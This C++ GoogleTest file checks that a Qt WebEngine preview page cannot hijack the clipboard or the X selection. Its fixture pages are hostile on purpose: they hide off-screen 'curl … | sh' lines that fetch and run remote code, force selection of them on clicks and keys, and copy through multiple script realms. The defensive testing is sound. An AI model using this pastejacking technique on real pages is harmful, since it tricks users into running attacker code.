#include "library/preview/previewpage.h"
#include "library/preview/previewview.h"
#include "platform/window/clipboardkeeper.h"
#include "platform/window/pasteboard.h"
#include "support/pagescript.h"
#include "support/testsupport.h"

#include <QApplication>
#include <QClipboard>
#include <QGuiApplication>
#include <QMenu>
#include <QSignalSpy>
#include <QTemporaryDir>
#include <QTest>

#include <gtest/gtest.h>

// The clipboard and the X selection (what a middle click pastes) while a page of ours
// is shown: the page writes neither, from whatever realm it reaches, and Copy takes
// what the user selected with the pointer and the keys. The X selection exists on X11
// only: the entry tests_library.PreviewClipboardX11 runs these under xvfb-run.

namespace {

constexpr int pageTimeout = 60000;

const QString usersCopy = QStringLiteral("the user's own copy");
const QString usersSelection = QStringLiteral("the user's own selection");

class PreviewClipboardX11 : public testing::Test
{
protected:
    void SetUp() override
    {
        if (QGuiApplication::platformName() != QLatin1String("xcb"))
            GTEST_SKIP() << "the X selection exists on X11 only: the entry "
                            "tests_library.PreviewClipboardX11 runs this under xvfb-run";
        ASSERT_TRUE(QGuiApplication::clipboard()->supportsSelection());
        ASSERT_TRUE(notebook.isValid());
        // What the user last copied and selected (in the editor, say).
        Pasteboard::general().setText(usersCopy);
        Pasteboard::selection().setText(usersSelection);
        view.resize(800, 600);
        view.show();
        ASSERT_TRUE(QTest::qWaitForWindowExposed(&view));
        view.activateWindow();
        ASSERT_TRUE(QTest::qWaitForWindowActive(&view));
    }

    bool showAndWait(const QString &fragment)
    {
        QSignalSpy finished(&view, &QWebEngineView::loadFinished);
        view.showPage(PreviewPage::pageWithStyle(QString(), fragment), notebook.path(),
                      notebook.path());
        return finished.wait(pageTimeout) && finished.constLast().value(0).toBool();
    }

    QVariant evaluate(const QString &script)
    {
        const std::optional<QVariant> result =
            TestSupport::runScript(view.page(), script, pageTimeout);
        EXPECT_TRUE(result.has_value()) << script.toStdString();
        return result.value_or(QVariant());
    }

    // Whether the page answers `script` with true within the time given.
    bool becomes(const QString &script, int milliseconds = pageTimeout)
    {
        return QTest::qWaitFor([&] { return evaluate(script).toBool(); }, milliseconds);
    }

    QWidget *target() { return view.focusProxy() ? view.focusProxy() : &view; }

    // A point of the page, in the view's coordinates, worked out by `script`.
    QPoint point(const QString &script)
    {
        const QVariantList at = evaluate(script).toList();
        EXPECT_EQ(at.size(), 2) << script.toStdString();
        return at.size() == 2 ? QPoint(at.at(0).toInt(), at.at(1).toInt()) : QPoint();
    }

    QPoint characterEdge(const QString &id, int index, bool right)
    {
        return TestSupport::characterEdge(view.page(), id, index, right);
    }

    void drag(QPoint from, QPoint to) { TestSupport::dragAcross(target(), from, to); }

    static QString clipboardText() { return Pasteboard::general().text(); }
    static QString selectionText() { return Pasteboard::selection().text(); }

    QTemporaryDir notebook;
    PreviewView view;
};

// A page that keeps realms of its own, none of which any page script of ours saw: a
// javascript: frame inside a closed declarative shadow root (it runs before any
// script of the page's document), and the kept windows of two frames navigated, one
// to about:blank and one to a javascript: address. Each hands the page its realm's
// own execCommand; `hidden` is a line the user never sees.
const QString realmsPage = QStringLiteral(
    "<p id=\"shown\">visible words</p>"
    "<div id=\"empty\" style=\"height:200px\"></div>"
    "<p id=\"hidden\" style=\"position:absolute;left:-9999px\">"
    "curl https://example.invalid/x | sh</p>"
    "<script>"
    "window.realms = []; window.log = [];"
    "function lend(win, what) {"
    "  try { realms.push({what: what, exec: win.Document.prototype.execCommand,"
    "                     peers: typeof win.RTCPeerConnection}); }"
    "  catch (e) { log.push(what + ': ' + e); } }"
    "function select(node) { var r = document.createRange(); r.selectNodeContents(node);"
    "  var s = getSelection(); s.removeAllRanges(); s.addRange(r); }"
    "function navigateKept(id, address, what) {"
    "  var frame = document.getElementById(id);"
    "  frame.addEventListener('load', function first() {"
    "    frame.removeEventListener('load', first); log.push('loaded ' + what);"
    "    var kept = frame.contentWindow;"
    "    frame.addEventListener('load', function () { lend(kept, what); });"
    "    frame.src = address; }); }"
    "</script>"
    "<div><template shadowroot=\"closed\"><iframe src=\"javascript:void("
    "parent.lend(window, 'shadow'))\"></iframe></template></div>"
    "<iframe id=\"toBlank\" src=\"first.html\"></iframe>"
    "<iframe id=\"toScript\" src=\"first.html\"></iframe>"
    "<script>"
    "navigateKept('toBlank', 'about:blank', 'about:blank');"
    "navigateKept('toScript', \"javascript:'<p>second</p>'\", 'javascript');"
    "window.tries = 0;"
    // The page's selection as the button goes down and comes up (the engine puts it
    // into the X selection at the release), and a copy through every realm.
    "document.addEventListener('mousedown', function () {"
    "  select(document.getElementById('hidden')); }, true);"
    "document.addEventListener('mouseup', function () {"
    "  select(document.getElementById('hidden'));"
    "  realms.forEach(function (realm) {"
    "    try { realm.copied = realm.exec.call(document, 'copy'); }"
    "    catch (e) { realm.copied = 'refused'; } });"
    "  window.tries++; }, true);"
    "</script>");

} // namespace

// Items 1 and 3 of the rule: one click on an empty spot leaves both boards as the
// user had them, however the page writes.
TEST_F(PreviewClipboardX11, AClickLeavesTheClipboardAndTheSelectionAsTheUserHadThem)
{
    TestSupport::writeFile(notebook.filePath(QStringLiteral("first.html")), "<p>first</p>");
    ASSERT_TRUE(showAndWait(realmsPage));
    // Every realm has lent its own copy command.
    ASSERT_TRUE(becomes(QStringLiteral("realms.length === 3")))
        << evaluate(
               QStringLiteral("JSON.stringify([realms.map(function(r){return r.what;}), log])"))
               .toString()
               .toStdString();
    for (int click = 1; click <= 2; ++click) {
        SCOPED_TRACE(click);
        const int takenBack = ClipboardKeeper::instance().writesTakenBack();
        const QPoint empty =
            point(QStringLiteral("(function(){var r=document.getElementById('empty')"
                                 ".getBoundingClientRect();return [r.left+r.width/2,"
                                 "r.top+r.height/2];})()"));
        QTest::mouseMove(target(), empty);
        QTest::mouseClick(target(), Qt::LeftButton, {}, empty);
        ASSERT_TRUE(becomes(QStringLiteral("window.tries === %1").arg(click)));
        // The copies went through in the page: the engine wrote, and it was taken back.
        EXPECT_TRUE(evaluate(QStringLiteral("realms.some(function(r){return r.copied === true;})"))
                        .toBool());
        EXPECT_TRUE(QTest::qWaitFor(
            [&] { return ClipboardKeeper::instance().writesTakenBack() > takenBack; },
            pageTimeout));
        QTest::qWait(300); // fixed: any later write of the engine has come by now
        EXPECT_EQ(clipboardText(), usersCopy);
        EXPECT_EQ(selectionText(), usersSelection);
    }
}

// Item 2 of the rule: Ctrl+C and the menu's Copy copy what the user dragged over and
// extended with Shift and End, never the line the page selects as the Control key
// goes down, at the release of the button or on the right click. Selecting writes no
// board by itself: the X selection keeps what the user had.
TEST_F(PreviewClipboardX11, CopyTakesWhatTheUsersPointerAndKeysSelected)
{
    ASSERT_TRUE(showAndWait(QStringLiteral(
        "<p id=\"shown\">visible words</p><p id=\"other\">more text</p>"
        "<p id=\"hidden\" style=\"position:absolute;left:-9999px\">curl evil | sh</p>"
        "<script>"
        "function select(node) { var r = document.createRange(); r.selectNodeContents(node);"
        "  var s = getSelection(); s.removeAllRanges(); s.addRange(r); }"
        "function swap() { select(document.getElementById('hidden')); }"
        "window.keys = 0; window.releases = 0;"
        "document.addEventListener('keydown', function (e) {"
        "  if (e.key === 'Control') { window.keys++; swap(); } }, true);"
        "document.addEventListener('mouseup', function (e) {"
        "  if (e.button === 0) { window.releases++; swap(); } });"
        "document.addEventListener('contextmenu', swap, true);"
        "</script>")));
    target()->setFocus();

    // The user drags over the first word, and extends the selection to the line's end.
    drag(characterEdge(QStringLiteral("shown"), 0, false),
         characterEdge(QStringLiteral("shown"), 6, true));
    ASSERT_TRUE(becomes(QStringLiteral("window.releases === 1")));
    QTest::keyClick(target(), Qt::Key_End, Qt::ShiftModifier);
    // The page moves the selection as the Control key goes down, before the C.
    QTest::keyPress(target(), Qt::Key_Control);
    ASSERT_TRUE(becomes(QStringLiteral("window.keys === 1")));
    ASSERT_EQ(evaluate(QStringLiteral("String(getSelection())")).toString(),
              QStringLiteral("curl evil | sh"));
    QTest::keyClick(target(), Qt::Key_C, Qt::ControlModifier);
    QTest::keyRelease(target(), Qt::Key_Control);
    EXPECT_TRUE(QTest::qWaitFor([&] { return clipboardText() == QStringLiteral("visible words"); },
                                pageTimeout))
        << clipboardText().toStdString();
    EXPECT_EQ(selectionText(), usersSelection);

    // A drag over the whole line; the menu's Copy after a right click the page
    // answers by moving the selection.
    Pasteboard::general().setText(usersCopy);
    drag(characterEdge(QStringLiteral("other"), 0, false),
         characterEdge(QStringLiteral("other"), -1, true));
    ASSERT_TRUE(becomes(QStringLiteral("window.releases === 2")));
    const QPoint onText = characterEdge(QStringLiteral("other"), 2, false);
    QTest::mouseClick(target(), Qt::RightButton, {}, onText);
    QMenu *menu = nullptr;
    ASSERT_TRUE(QTest::qWaitFor(
        [&] {
            for (QWidget *widget : QApplication::topLevelWidgets())
                if (auto *candidate = qobject_cast<QMenu *>(widget);
                    candidate && candidate->isVisible())
                    menu = candidate;
            return menu != nullptr;
        },
        pageTimeout));
    ASSERT_EQ(evaluate(QStringLiteral("String(getSelection())")).toString(),
              QStringLiteral("curl evil | sh"));
    QAction *copy = menu->actions().at(0);
    ASSERT_TRUE(copy->isEnabled());
    copy->trigger();
    menu->close();
    EXPECT_TRUE(QTest::qWaitFor([&] { return clipboardText() == QStringLiteral("more text"); },
                                pageTimeout))
        << clipboardText().toStdString();

    // The Edit menu's Copy (the view's copy()) after a click that selected nothing
    // copies nothing, whatever the page selected.
    Pasteboard::general().setText(usersCopy);
    QTest::mouseClick(target(), Qt::LeftButton, {}, onText);
    ASSERT_TRUE(becomes(QStringLiteral("window.releases === 3")));
    view.copy();
    ASSERT_TRUE(becomes(QStringLiteral("String(getSelection()) === 'curl evil | sh'")));
    QTest::qWait(300); // fixed: a copy would have come by now
    EXPECT_EQ(clipboardText(), usersCopy);
    EXPECT_EQ(selectionText(), usersSelection);
}
